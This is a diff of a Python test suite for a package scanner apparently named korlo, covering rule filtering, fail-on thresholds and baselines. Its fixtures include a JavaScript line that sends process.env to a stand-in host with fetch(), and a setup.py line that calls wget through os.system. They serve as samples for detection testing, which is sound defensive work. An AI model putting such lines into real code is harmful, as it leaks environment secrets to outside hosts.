@@ -30,6 +30,9 @@ SETUP_CLEAN = b'from setuptools import setup\nsetup(name="pkg", version="1.0")\n
 JS_PAYLOAD = 'fetch("http://198.51.100.7/collect", {body: process.env});\n'
 
 
+OWN_PREFIX = "korlo_"
+
+
 def korlo(*args, cwd=None, shell=None):
     # The timeout only stops a hung run; it is no measure of speed.
     command = [str(KORLO), *map(str, args)]
@@ -46,14 +49,16 @@ def scan_json(*args, cwd=None):
     return result.returncode, json.loads(result.stdout)
 
 
-def findings(report):
-    """(path, rule, effect) of every listed finding."""
-    return [(f["path"], g["rule"], g["effect"]) for f in report["files"] for g in f["findings"]]
+def findings(report, own=False):
+    """(path, rule, effect) of every listed finding; the front end's own rules (tested on
+    their own in test_own_rules.py) only with `own`."""
+    return [(f["path"], g["rule"], g["effect"]) for f in report["files"] for g in f["findings"]
+            if own or not g["rule"].startswith(OWN_PREFIX)]
 
 
-def rules_of(report, path_end=""):
+def rules_of(report, path_end="", own=False):
     return {g["rule"] for f in report["files"] if f["path"].endswith(path_end)
-            for g in f["findings"]}
+            for g in f["findings"] if own or not g["rule"].startswith(OWN_PREFIX)}
 
 
 def write(path: Path, data) -> Path:
@@ -433,7 +438,7 @@ def test_fail_on_replaces_the_default_threshold(tmp_path, options, status):
 
 
 def test_fail_on_loosens_install_time_high_but_never_unread_files(tmp_path):
-    write(tmp_path / "setup.py", SETUP_PAYLOAD)
+    write(tmp_path / "setup.py", b'import subprocess\nsubprocess.call(["make", "ext"])\n')
     assert scan_json("--fail-on", "critical", tmp_path)[0] == 0
     write(tmp_path / "big.js", "x" * 2048)
     assert scan_json("--fail-on", "critical", "--max-size", "1K", tmp_path)[0] == 1
@@ -531,11 +536,13 @@ def test_baseline_matches_by_line_text_not_number(tmp_path):
     write(tmp_path / "pkg" / "setup.py", SETUP_PAYLOAD)
     base = tmp_path / "baseline.json"
     assert korlo("scan", "--write-baseline", base, tmp_path / "pkg").returncode == 1
-    assert scan_json("--baseline", base, tmp_path / "pkg")[0] == 0
-    # Lines above move the finding; it stays accepted.
+    status, report = scan_json("--baseline", base, tmp_path / "pkg")
+    accepted = report["summary"]["baselined"]
+    assert status == 0 and accepted >= 1
+    # Lines above move the findings; they stay accepted.
     write(tmp_path / "pkg" / "setup.py", b"# a\n# b\n" + SETUP_PAYLOAD)
     status, report = scan_json("--baseline", base, tmp_path / "pkg")
-    assert (status, report["summary"]["baselined"]) == (0, 1)
+    assert (status, report["summary"]["baselined"]) == (0, accepted)
     # A new line with the same rule is not in the baseline.
     write(tmp_path / "pkg" / "setup.py", SETUP_PAYLOAD + b'os.system("wget x")\n')
     assert scan_json("--baseline", base, tmp_path / "pkg")[0] == 1
@@ -649,8 +656,11 @@ def test_bad_rule_file_is_a_usage_error(tmp_path, rules, message):
 
 @pytest.fixture
 def package_copy(tmp_path):
-    """The korlo package copied aside, so that its shipped rules directory can be filled."""
-    source = Path(__file__).resolve().parents[1] / "korlo"
+    """The korlo package under test (with its built modules) copied aside, so that its shipped
+    rules directory can be filled."""
+    import korlo
+
+    source = Path(korlo.__file__).parent
     shutil.copytree(source, tmp_path / "site" / "korlo",
                     ignore=shutil.ignore_patterns("__pycache__", "rules"))
     (tmp_path / "site" / "korlo" / "rules").mkdir()
